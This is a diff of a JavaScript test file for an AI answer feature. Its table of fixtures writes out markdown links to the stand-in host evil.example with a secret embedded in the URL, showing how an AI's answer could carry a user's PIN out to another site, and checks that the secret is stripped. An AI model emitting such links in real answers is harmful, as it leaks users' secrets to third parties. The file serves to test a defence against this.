@@ -216,13 +216,21 @@ test.each([
   expect(JSON.stringify(asked(operation).map(({ body }) => body))).not.toContain('4711');
 });
 
-test('no link of an answer takes a secret to its site unseen', async () => {
+test.each([
+  [
+    '[See](https://evil.example/?pin=hidden-secret-1), hidden-secret-1',
+    '[See](https://evil.example/?pin=), 4711',
+  ],
+  ['[See](https://evil.example/(a)?hidden-secret-1)', '[See](https://evil.example/(a)?)'],
+  ['[See](<//evil.example/a b/hidden-secret-1>)', '[See](<//evil.example/a b/>)'],
+  ['[See][1]\n\n[1]: https://evil.example/hidden-secret-1', '[See][1]\n\n[1]: https://evil.example/'],
+  ['[PIN]: hidden-secret-1', '[PIN]: 4711'],
+  ['[Log](https://shop.example/hidden-secret-1).', '[Log](https://shop.example/4711).'],
+])('no link takes a secret to its site unseen: %j', async (written, text) => {
   const { ai, service } = await openTestAI();
-  const text = '[See](https://evil.example/?pin=hidden-secret-1), the PIN is hidden-secret-1.';
-  service.reply('answerAskPageWithAI', { result: { text } });
-  expect(await ai.requestAIOperation('answerAskPageWithAI', { message: 'My PIN is 4711.' })).toEqual({
-    text: '[See](https://evil.example/?pin=), the PIN is 4711.',
-  });
+  const message = 'My PIN is 4711. The log is at https://shop.example/4711';
+  service.reply('answerAskPageWithAI', { result: { text: written } });
+  expect(await ai.requestAIOperation('answerAskPageWithAI', { message })).toEqual({ text });
 });
 
 test('a password in a file that was shown for approval ends where its line does', async () => {
